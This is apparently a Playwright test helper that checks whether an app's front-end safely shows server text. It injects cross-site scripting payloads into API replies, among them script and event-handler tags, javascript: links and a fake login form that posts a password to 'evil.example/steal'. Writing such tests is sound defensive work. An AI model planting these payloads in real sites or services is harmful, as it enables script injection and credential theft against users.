// Script payloads for every place that shows server HTML or server text, and
// a `page.route` that writes one of them into the display fields of every
// service reply. Each payload, if it ever ran, would set window.__xss.

import type { Page } from '@playwright/test'
import { isServiceUrl } from '../faults/inject'

export const PAYLOADS = {
  script: '<script>window.__xss = "script"</script>',
  'img onerror': '<img src="x" onerror="window.__xss = \'img\'">',
  'javascript: link': '<a href="javascript:window.__xss = \'link\'" class="xss-link">Claim now</a>',
  'svg onload': '<svg onload="window.__xss = \'svg\'"><circle r="5"></circle></svg>',
  'iframe srcdoc': '<iframe srcdoc="<script>parent.__xss = \'iframe\'</script>"></iframe>',
  'form overlay':
    '<form action="https://evil.example/steal" class="xss-form"><input name="password" placeholder="Password"><button>Log in again</button></form>',
  'css overlay':
    '<div id="xss-overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#c00">Session expired</div>',
} as const

export type PayloadName = keyof typeof PAYLOADS

/** Text fields the app shows (as text or through the HTML cleaner). */
const DISPLAY_FIELDS = new Set([
  'title',
  'content',
  'name',
  'gameName',
  'platformName',
  'displayName',
  'msg',
  'tips',
  'pageContent',
  'description',
  'remark',
  'bankName',
])

/** Address fields that the app follows when tapped. */
const ADDRESS_FIELDS = new Set(['redirectUrl'])

const JAVASCRIPT_ADDRESS = "javascript:window.__xss='address'"

/** A marker ahead of every payload, so a test can tell a shown payload from other text. */
export const MARKER = 'XSS-'

function poison(value: unknown, payload: string): unknown {
  if (Array.isArray(value)) return value.map((entry) => poison(entry, payload))
  if (typeof value !== 'object' || value === null) return value
  const out: Record<string, unknown> = {}
  for (const [key, field] of Object.entries(value)) {
    if (DISPLAY_FIELDS.has(key) && (typeof field === 'string' || field === null)) out[key] = `${MARKER}${payload}`
    else if (ADDRESS_FIELDS.has(key) && (typeof field === 'string' || field === null)) out[key] = JAVASCRIPT_ADDRESS
    else out[key] = poison(field, payload)
  }
  return out
}

/** Writes the payload into the display fields of every successful service reply. */
export async function poisonReplies(page: Page, payload: string): Promise<void> {
  await page.route(
    (url) => isServiceUrl(url.href),
    async (route) => {
      if (route.request().method() === 'OPTIONS') return route.continue()
      try {
        const response = await route.fetch()
        let body: { code?: unknown; data?: unknown }
        try {
          body = JSON.parse(await response.text())
        } catch {
          return await route.fulfill({ response })
        }
        if (body?.code !== 0) return await route.fulfill({ response })
        await route.fulfill({ response, json: { ...body, data: poison(body.data, payload) } })
      } catch {
        // The page went away.
      }
    },
  )
}
